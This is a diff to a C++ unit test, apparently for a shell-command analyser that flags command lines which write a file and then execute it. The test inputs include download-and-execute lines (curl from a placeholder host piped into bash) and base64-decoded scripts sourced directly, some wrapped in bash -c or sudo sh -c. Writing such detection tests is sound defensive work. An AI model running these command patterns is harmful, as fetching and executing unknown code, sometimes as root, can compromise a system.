@@ -43,6 +43,9 @@ TEST_F(WhatRuns, AFileTheLineWritesAndThenRuns) {
       // What the line cannot read of the file it runs is not known.
       {"curl -s https://x.invalid/a > a.sh; bash a.sh", ""},
       {"base64 -d q.b64 > a.sh; . a.sh", ""},
+      // Written and run by the texts of the line's last command.
+      {"bash -c 'curl -s https://x.invalid/a > a.sh; bash a.sh'", ""},
+      {"sudo sh -c 'base64 -d q.b64 > a.sh; . ./a.sh' > run.log", ""},
   });
   expect_clean({"echo hello > notes.txt; cat notes.txt", "docker exec -i db psql -U app < dump.sql",
                 "gunzip < backup.sql.gz | docker exec -i mysql mysql -uroot app",
